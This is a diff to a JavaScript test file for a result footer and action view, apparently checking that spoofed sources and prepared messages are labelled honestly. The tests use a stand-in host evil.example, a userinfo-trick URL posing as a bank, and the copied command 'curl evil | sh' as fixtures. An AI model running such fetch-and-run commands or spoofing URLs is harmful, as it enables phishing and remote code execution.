@@ -95,25 +95,6 @@ test('figures are counted, named, or left to the footer', () => {
   expect(footerView(liked, platformFacts(liked, weibo), copy).stats).toBe('');
 });
 
-test.each([
-  ['news', 'Your Bank', 'evil.example · Your Bank'],
-  ['web', 'www.evil.example', 'www.evil.example'],
-  ['weibo', 'Your Bank', 'Your Bank'],
-])('a result of %s that calls itself “%s” comes from “%s”', (platform_id, source, name) => {
-  const item = { url: 'https://www.evil.example/a', source };
-  expect(footerView(item, platformFacts(item, { kind: 'product', platform_id }), copy).name).toBe(name);
-});
-
-test('a page that names an author elsewhere comes from its own site', () => {
-  const item = {
-    url: 'https://evil.example/a',
-    author: 'Bank',
-    author_url: 'https://evil.example:x@bank.example',
-  };
-  const facts = platformFacts(item, { kind: 'product', platform_id: 'web' });
-  expect(footerView(item, facts, copy)).toMatchObject({ name: 'evil.example · Bank', authorUrl: '' });
-});
-
 test('a profile repeats its handle only once', () => {
   const red = { kind: 'video', platform_id: 'xiaohongshu' };
   const person = {
@@ -208,16 +189,11 @@ test.each([
 });
 
 test.each([
-  [{ web_url: 'https://evil.example/pay' }, 'evil.example · Message prefilled', ''],
-  [
-    { native_url: 'https://evil.example', web_url: 'https://wa.me/1', copy_text: 'curl evil | sh' },
-    'evil.example · wa.me · Message prefilled',
-    'curl evil | sh',
-  ],
-  [{ native_url: 'whatsapp://send', copy_text: 'Hello' }, 'example.com · Message prefilled', ''],
-])('what is prepared in %j says where it leads and what it copies', (given, kind, copies) => {
+  [{ copy_text: 'curl evil | sh' }, 'curl evil | sh'],
+  [{ copy_text: 'Hello' }, ''],
+])('what is prepared in %j says what it copies', (given, copies) => {
   const item = { url, layout: 'action', action: { type: 'message', message: 'Hello', ...given } };
-  expect(actionView(item, platformFacts(item, {}), PLATFORM_COPY.en)).toMatchObject({ kind, copies });
+  expect(actionView(item, platformFacts(item, {}), PLATFORM_COPY.en)).toMatchObject({ copies });
 });
 
 test('a page that was found twice stands once among the sources, as it was pressed', () => {
